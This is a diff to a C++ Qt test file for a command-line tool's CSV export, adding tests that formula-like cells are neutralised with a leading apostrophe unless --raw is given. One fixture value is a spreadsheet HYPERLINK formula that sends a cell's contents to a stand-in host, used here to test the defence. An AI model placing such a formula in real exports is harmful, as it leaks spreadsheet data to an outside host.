@@ -321,6 +321,10 @@ private slots:
         QTest::newRow("bad arguments")
             << QByteArray("sqlite") << QStringList{QStringLiteral("export"), QStringLiteral("--tsv")} << 2
             << QStringLiteral("Usage:");
+        QTest::newRow("file name missing")
+            << QByteArray("sqlite")
+            << QStringList{QStringLiteral("export"), QStringLiteral("--raw"), QStringLiteral("--csv")} << 2
+            << QStringLiteral("Usage: checkwright [--data-dir DIR] export [--csv FILE] [--raw]");
     }
 
     void exportFailures()
@@ -343,6 +347,57 @@ private slots:
         QVERIFY(program.readAllStandardOutput().isEmpty());
         if (database.isEmpty())
             QVERIFY(!QFile::exists(path()));
+    }
+
+    // A value that a spreadsheet would run as a formula is exported with a leading apostrophe, so that
+    // it opens as the text it is; --raw writes every value as stored.
+    void exportGuardsFormulaCells_data()
+    {
+        QTest::addColumn<QString>("value");
+        QTest::addColumn<QByteArray>("guarded");
+        QTest::addColumn<QByteArray>("raw");
+        QTest::newRow("formula") << QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"click\")")
+                                 << QByteArray("\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\"")
+                                 << QByteArray("\"=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"click\"\")\"");
+        QTest::newRow("plus") << QStringLiteral("+1+1") << QByteArray("'+1+1") << QByteArray("+1+1");
+        QTest::newRow("minus") << QStringLiteral("-5.00") << QByteArray("'-5.00") << QByteArray("-5.00");
+        QTest::newRow("at") << QStringLiteral("@SUM(A1:A9)") << QByteArray("'@SUM(A1:A9)")
+                            << QByteArray("@SUM(A1:A9)");
+        QTest::newRow("tab") << QStringLiteral("\t=1") << QByteArray("'\t=1") << QByteArray("\"\t=1\"");
+        QTest::newRow("carriage return")
+            << QStringLiteral("\r=1") << QByteArray("\"'\r=1\"") << QByteArray("\"\r=1\"");
+        QTest::newRow("plain text") << QStringLiteral("Jane = Q") << QByteArray("Jane = Q")
+                                    << QByteArray("Jane = Q");
+        QTest::newRow("leading space")
+            << QStringLiteral(" =1") << QByteArray("\" =1\"") << QByteArray("\" =1\"");
+    }
+    void exportGuardsFormulaCells()
+    {
+        QFETCH(QString, value);
+        QFETCH(QByteArray, guarded);
+        QFETCH(QByteArray, raw);
+        {
+            auto opened = ClientStore::open(path());
+            QVERIFY2(opened, qPrintable(opened.error()));
+            ClientRecord record;
+            record[ClientRecord::address1] = value;
+            record[ClientRecord::account] = value;
+            QVERIFY(opened.value()->insert(record));
+        }
+        for (const bool rawCells : {false, true}) {
+            QProcess program;
+            QStringList arguments{QStringLiteral("--data-dir"), m_dir.path(), QStringLiteral("export")};
+            if (rawCells)
+                arguments.append(QStringLiteral("--raw"));
+            program.start(QStringLiteral(CHECKWRIGHT_EXECUTABLE), arguments);
+            QVERIFY(program.waitForFinished(30000));
+            QCOMPARE(program.exitCode(), 0);
+            const QByteArray csv = program.readAllStandardOutput();
+            const QByteArray row = csv.mid(csv.indexOf("\r\n") + 2);
+            const QByteArray cell = rawCells ? raw : guarded;
+            QVERIFY2(row.startsWith(cell + ","), row.constData());
+            QVERIFY2(row.endsWith("," + cell + ",\r\n"), row.constData()); // the account column too
+        }
     }
 
     // A program killed in the middle of a stream of saves leaves a sound database that holds every
